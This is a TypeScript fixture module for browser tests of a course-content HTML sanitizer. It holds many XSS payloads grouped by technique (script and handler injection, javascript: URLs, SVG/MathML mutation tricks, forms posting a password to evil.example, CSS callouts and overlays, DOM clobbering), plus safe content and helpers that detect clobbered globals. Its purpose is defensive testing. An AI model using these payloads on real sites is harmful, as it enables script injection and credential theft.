/*
 * Supplies HTML samples for browser tests of how course content is sanitized, with two helpers
 * that look for names leaking into the page's globals. The hostile strings are grouped by
 * technique and joined into one flat array. The wanted content is paired with CSS selectors that
 * describe the output, not the input: href="#fn1" has to come back as "#user-content-fn1", because
 * ids gain a prefix and links to them must follow. namesIn collects the distinct id and name
 * values of a string, and clobberedGlobals looks those names up inside the page, so the markup
 * must be rendered between the two calls.
 */
import type { Page } from 'playwright-core';

// Markup a broken or hostile server could put into course content. Every case tries to run script, leave
// the page, post a form, reach the app's globals, fetch from elsewhere or cover the screen; all of them
// name the host "evil.example" or call alert(), so that a test can watch for both.

const scriptAndHandlers = [
  '<script>alert(1)</script><p>after</p>',
  '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</script>',
  '<script/src="https://evil.example/x.js"></script>',
  '<img src="x" onerror="alert(1)">',
  '<img src=x onerror=alert(1)//',
  '<img src="x" onerror="&#97;&#108;&#101;&#114;&#116;(1)">',
  '<img """><script>alert(1)</script>">',
  '<p onclick="alert(1)" onmouseover="alert(2)">text</p>',
  '<body onload="alert(1)">',
  '<div data-x="1" onfocus="alert(1)" autofocus tabindex="0">focus</div>',
  '<input autofocus onfocus="alert(1)">',
  '<details open ontoggle="alert(1)"><summary>x</summary></details>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src="x" onerror="alert(1)"></audio>',
  '<video poster="javascript:alert(1)" src="x" onerror="alert(1)"></video>',
  '<marquee onstart="alert(1)">x</marquee>',
  '<select autofocus onfocus="alert(1)"><option>x</option></select>',
  '<textarea autofocus onfocus="alert(1)"></textarea>',
  '<keygen autofocus onfocus="alert(1)">',
  '<isindex type="image" src="x" onerror="alert(1)">',
  '<div style="animation-name: x" onanimationstart="alert(1)">x</div>',
  '<img src="x" ONERROR="alert(1)">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<template><img src="x" onerror="alert(1)"></template>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<noembed><img src=x onerror=alert(1)></noembed>',
  '<title><img src=x onerror=alert(1)></title>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
];

/**
 * These carry script in an address instead of a handler, so dropping "on" attributes does not
 * touch them. Browsers ignore leading spaces and letter case in a scheme and remove tabs inside an
 * address, and the HTML parser has already turned entities into characters by then. A comparison
 * of the raw text with "javascript:" would therefore miss the spaced and the entity cases; the
 * check has to run on the parsed value. The last entry has an ordinary href, but its ping
 * attribute makes a click send a second request.
 */
const scriptAddresses = [
  '<a href="javascript:alert(1)">link</a>',
  '<a href="  JaVaScRiPt:alert(1)">spaced</a>',
  '<a href="java&#x09;script:alert(1)">entity tab</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">entities</a>',
  '<a href="vbscript:msgbox(1)">vb</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>',
  '<a href="javascript&colon;alert(1)">colon entity</a>',
  '<area href="javascript:alert(1)">',
  '<img src="javascript:alert(1)">',
  '<button formaction="javascript:alert(1)">go</button>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
  '<frameset><frame src="javascript:alert(1)"></frameset>',
  '<math href="javascript:alert(1)">x</math>',
  '<a href="https://evil.example/" ping="https://evil.example/ping">ping</a>',
];

/**
 * Inside svg and math the HTML parser follows other rules, for example reading the content of a
 * style element as markup instead of raw text. The long mtext, mglyph and style cases build on
 * that: on one parse the img is mere text inside an id or title attribute, but once the tree is
 * written out and parsed again, the "</style>" in that text can close the element and make the img
 * real. The set and animate cases write a handler or an address into an element later, so the
 * element itself looks harmless when it is checked.
 */
const svgAndMath = [
  '<svg onload="alert(1)"><circle r="5"/></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><script href="https://evil.example/x.js"></script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text y="10">x</text></a></svg>',
  '<svg><a href="javascript:alert(1)"><text y="10">x</text></a></svg>',
  '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>',
  '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  '<svg><animate xlink:href="#x" attributeName="href" values="javascript:alert(1)"/><a id="x"><text y="10">x</text></a></svg>',
  '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>',
  '<svg><style>@import "https://evil.example/x.css";</style></svg>',
  '<svg><use href="https://evil.example/sprite.svg#x"></use></svg>',
  '<svg><image href="https://evil.example/track.png"></image></svg>',
  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">alert(1)</handler></svg>',
  '<svg><desc><![CDATA[</desc><img src=x onerror=alert(1)>]]></svg>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  '<math><mi xlink:href="data:x,<script>alert(1)</script>">x</mi></math>',
  '<math><semantics><mi>x</mi><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></semantics></math>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title="</style><img src=x onerror=alert(1)>">',
];

/**
 * Several entries come close to an allowed player and differ in one respect.
 * "players.brightcove.net.evil.example" starts with a real player host but belongs to
 * evil.example, so the whole host must be compared and not its beginning. Another has the right
 * host over plain http, and "//evil.example/page" takes its scheme from the page around it. Where
 * srcdoc is present the browser shows it instead of src, so a good src proves nothing on its own.
 * The allow and sandbox values ask for more rights than a player in course content should be given
 * by its markup.
 */
const framesAndObjects = [
  '<iframe src="https://evil.example/page"></iframe>',
  '<iframe src="https://players.brightcove.net.evil.example/x"></iframe>',
  '<iframe src="http://player.vimeo.com/video/1"></iframe>',
  '<iframe src="https://player.vimeo.com/video/1" allow="camera; microphone; geolocation"></iframe>',
  '<iframe src="//evil.example/page"></iframe>',
  '<iframe src="https://player.vimeo.com/video/1" srcdoc="<img src=x onerror=alert(1)>"></iframe>',
  '<iframe src="https://player.vimeo.com/video/1" sandbox="allow-scripts allow-top-navigation allow-forms allow-modals"></iframe>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<applet code="x" codebase="https://evil.example/"></applet>',
  '<portal src="https://evil.example/"></portal>',
];

/**
 * A button or input with a form attribute submits the form of that id wherever it stands in the
 * document, and its formaction replaces the form's own action, so removing form elements alone
 * leaves these two cases. The meta refresh needs no click at all. A base element changes how every
 * relative address in the document resolves, including those of the app around the content. The
 * two plain links differ only in target: "_top" replaces the whole window even from inside a
 * frame, "_self" the frame or page that holds the link.
 */
const formsAndNavigation = [
  '<form action="https://evil.example/steal" method="post"><input name="password" value="x"><button>Send</button></form>',
  '<form action="https://evil.example/steal"><input type="submit" value="Go"></form>',
  '<form action="https://evil.example/steal"><input type="image" src="x"></form>',
  '<button form="f" formaction="https://evil.example/steal">Send</button>',
  '<input form="f" formaction="https://evil.example/steal" type="submit">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<link rel="prefetch" href="https://evil.example/prefetch">',
  '<a href="https://evil.example/" target="_top">top</a>',
  '<a href="https://evil.example/" target="_self">self</a>',
];

/**
 * A style element applies to the whole document, so the first rule would hide the app and not just
 * the content. The inline cases load an address through different properties, which means that
 * filtering background alone is not enough. In the escaped case the doubled backslash is
 * TypeScript's: the markup holds one backslash, CSS reads \72 as the letter r, and the value
 * becomes url(...). The covering cases need no address: fixed with 100vw and 100vh fills the
 * window, absolute with inset 0 fills the nearest positioned ancestor, and scale(100) grows what
 * is drawn without any positioning.
 */
const stylesAndOverlays = [
  '<style>body { display: none }</style><p>styled</p>',
  '<style>@import url(https://evil.example/x.css);</style>',
  '<div style="background: url(https://evil.example/track.png)">bg</div>',
  '<div style="background-image: image-set(url(https://evil.example/a.png) 1x)">set</div>',
  '<div style="list-style: url(https://evil.example/l.png)">list</div>',
  '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 999999; background: white">cover</div>',
  '<div style="position: absolute; inset: 0; z-index: 999999">cover</div>',
  '<div style="transform: scale(100)">grow</div>',
  '<div style="background:u\\72l(https://evil.example/e.png)">escaped</div>',
  '<div style="behavior: url(https://evil.example/x.htc)">old</div>',
  '<div style="width: expression(alert(1))">old</div>',
  '<div style="cursor: url(https://evil.example/c.cur), auto">cursor</div>',
  '<div style="content: url(https://evil.example/c.png)">content</div>',
];

/**
 * Browsers expose elements by id on window, and some kinds, such as img, form, embed and iframe,
 * by name on document. On document such a name wins over a built-in member, so an img named
 * getElementById hides the method, while on window a property that already exists stays in place.
 * Two anchors sharing the id "config" give a collection on window, from which config.url picks the
 * second one, and that anchor turns into its href when used as text. Prefixing ids and names keeps
 * them from meeting the names that code looks up.
 */
const clobbering = [
  '<img name="getElementById"><img name="cookie">',
  '<form id="location"></form>',
  '<a id="TEST_APP_STORE" href="https://evil.example/">store</a>',
  '<a id="alert" href="x">alert</a>',
  '<img id="defaultView"><img name="documentElement">',
  '<a id="config"></a><a id="config" name="url" href="https://evil.example/x.js"></a>',
  '<form name="body"><input name="appendChild"></form>',
  '<embed name="querySelector"><object name="createElement"></object>',
  '<img name="currentScript" src="https://evil.example/x.js">',
  '<iframe name="top" src="https://player.vimeo.com/video/1"></iframe>',
  '<div id="Rollbar">r</div><div id="__REDUX_DEVTOOLS_EXTENSION__">d</div>',
];

/**
 * The groups above are private to this module, so a new group reaches the tests only when it is
 * spread in here. The result is one flat list of strings without labels: a test that loops over it
 * has to report the string itself to show which case failed.
 */
export const hostileMarkup: string[] = [
  ...scriptAndHandlers,
  ...scriptAddresses,
  ...svgAndMath,
  ...framesAndObjects,
  ...formsAndNavigation,
  ...stylesAndOverlays,
  ...clobbering,
];

/** Course content the reader needs, each with what must come through. */
export const courseContent: Array<{ name: string; html: string; kept: string[] }> = [
  {
    name: 'a table with headers and a caption',
    html: '<table class="lorvane-table"><caption>Tides</caption><thead><tr><th scope="col" colspan="2">Year</th></tr></thead><tbody><tr><td rowspan="1">1863</td><td>High</td></tr></tbody></table>',
    kept: ['table.lorvane-table', 'caption', 'th[scope="col"][colspan="2"]', 'td[rowspan="1"]'],
  },
  {
    name: 'a figure with an image in several sizes',
    html: '<figure><img src="https://content.example/a.png" srcset="https://content.example/a-2x.png 2x, https://content.example/a-800.png 800w" sizes="(max-width: 600px) 100vw, 600px" alt="A map" width="600" height="400"><figcaption>A map</figcaption></figure>',
    kept: ['figure', 'img[srcset*="a-2x.png 2x"][sizes][alt="A map"]', 'figcaption'],
  },
  {
    name: 'footnotes that link within the page',
    html: '<p>Text<sup><a href="#fn1" id="ref1" class="footnote-ref">1</a></sup></p><ol class="footnotes"><li id="fn1">Note <a href="#ref1">back</a></li></ol>',
    kept: ['a.footnote-ref[href="#user-content-fn1"]', 'li#user-content-fn1', 'li a[href="#user-content-ref1"]'],
  },
  {
    name: 'MathML with its TeX annotation',
    html: '<math display="block"><semantics><mrow><msup><mi>x</mi><mn>2</mn></msup><mo>+</mo><mfrac><mi>a</mi><mi>b</mi></mfrac></mrow><annotation encoding="application/x-tex">x^2 + \\frac{a}{b}</annotation></semantics></math>',
    kept: ['math', 'semantics', 'msup', 'mfrac', 'annotation[encoding="application/x-tex"]'],
  },
  {
    name: 'a link that leaves the app',
    html: '<p>Read <a href="https://www.example.org/source" target="_blank">the source</a>.</p>',
    kept: ['a[href="https://www.example.org/source"][target="_blank"][rel="noopener noreferrer"]'],
  },
  {
    name: 'callouts with classes, data attributes and styles',
    html: '<div class="lorvane-callout" data-source-ids="s1 s2"><p style="text-align: center; color: #333;">Big idea</p><span class="reference" data-source-ids="s1">[1]</span></div>',
    kept: ['div.lorvane-callout[data-source-ids="s1 s2"]', 'p[style*="center"]', 'span.reference[data-source-ids="s1"]'],
  },
  {
    name: 'a video player of a media host',
    html: '<iframe src="https://player.vimeo.com/video/76979871" width="640" height="360" allow="autoplay; fullscreen" allowfullscreen frameborder="0"></iframe>',
    kept: ['iframe[src="https://player.vimeo.com/video/76979871"][sandbox][allow="autoplay; fullscreen"]'],
  },
  {
    name: 'an SVG drawing',
    html: '<svg viewBox="0 0 10 10" width="10" height="10"><defs><linearGradient id="g"><stop offset="0" stop-color="#fff"></stop></linearGradient></defs><rect width="10" height="10" fill="url(#g)"></rect></svg>',
    kept: ['svg', 'linearGradient#user-content-g', 'rect[fill="url(#user-content-g)"]'],
  },
];

/** The names markup gives its elements, which a page without namespacing would turn into globals. */
export const namesIn = (html: string) => [...new Set([...html.matchAll(/\b(?:id|name)="?([\w-]+)/g)].map((match) => match[1]))];

/** Those of the names that are elements on the page's window or document (clobbered globals). */
export const clobberedGlobals = (page: Page, names: string[]) =>
  page.evaluate(
    (list) => list.filter((name) => [(window as unknown as Record<string, unknown>)[name], (document as unknown as Record<string, unknown>)[name]].some((value) => value instanceof Element || value instanceof HTMLCollection)),
    names,
  );
